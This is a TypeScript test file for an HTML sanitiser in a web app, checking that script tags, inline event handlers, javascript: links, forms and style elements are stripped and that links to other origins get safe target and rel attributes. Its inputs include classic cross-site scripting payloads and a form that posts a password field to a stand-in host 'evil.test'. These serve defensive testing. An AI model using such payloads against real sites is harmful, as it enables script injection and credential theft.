/*
 * Runs markup through sanitize_html and compares the exact output, then looks at the attributes
 * that links end up with. The shim import stands first because imported modules are evaluated in
 * order, so its effects are in place before the sanitiser is loaded.
 */
import './components/componentRichText/happy-dom-sanitizer-shims';
import { describe, expect, it } from 'vitest';
import { sanitize_html } from './sanitize-html';

describe('sanitize_html', () => {
  // Handler names are changed only between < and >, so 'online = yes' in running text survives,
  // and title="on=1" stays because the pattern needs a letter after "on". A form tag goes but its
  // children stay, while a style element goes with its content.
  it.each([
    ['<p>ok<script>alert(1)</script></p>', '<p>ok</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['<img src="x.png"onerror=alert(1) ONLOAD = "b"><svg/onload=alert(2)></svg>', '<img src="x.png">'],
    ['<p title="on=1">online = yes, on=2</p>', '<p title="on=1">online = yes, on=2</p>'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<b>价格</b> <i>￥9.90</i>', '<b>价格</b> <i>￥9.90</i>'],
    // A form could post what the shopper types to any address, and a style sheet restyle the whole app.
    [
      '<form action="https://evil.test/steal" method="post"><input name="pwd"></form><p>ok</p>',
      '<input name="pwd"><p>ok</p>',
    ],
    ['<FORM><p>in</p></FORM>', '<p>in</p>'],
    ['<style>body{display:none}</style><p>ok</p>', '<p>ok</p>'],
    ['<p>a<style>p{color:red}</style>b</p>', '<p>ab</p>'],
    [null, ''],
  ])('%s → %s', (html, expected) => {
    expect(sanitize_html(html)).toBe(expected);
  });
});

describe('links in sanitised HTML', () => {
  const other = 'https://elsewhere.example.com/login';
  const link_of = (html: string) => {
    const holder = document.createElement('div');
    // The output is parsed again, so the checks read real attributes; one that is absent comes
    // back as null.
    holder.innerHTML = sanitize_html(html);
    const link = holder.querySelector('a')!;
    return { target: link.getAttribute('target'), rel: link.getAttribute('rel') };
  };

  // For another origin both attributes are overwritten, whatever the markup asked for. A hash
  // resolves against the current address and so has the same origin, and mailto: is neither http
  // nor https, so these links are left as they are.
  it.each([
    ['another site', `<a href="${other}">x</a>`, '_blank', 'noopener noreferrer'],
    [
      'another site, asking for the top window',
      `<a href="${other}" target="_top" rel="opener">x</a>`,
      '_blank',
      'noopener noreferrer',
    ],
    ['an app page by full address', `<a href="${location.origin}/#/pages/user/user">x</a>`, null, null],
    ['an app page by hash', '<a href="#/pages/user/user">x</a>', null, null],
    ['a mail address', '<a href="mailto:a@example.com">x</a>', null, null],
  ])('%s', (_case, html, target, rel) => {
    expect(link_of(html)).toEqual({ target, rel });
  });
});
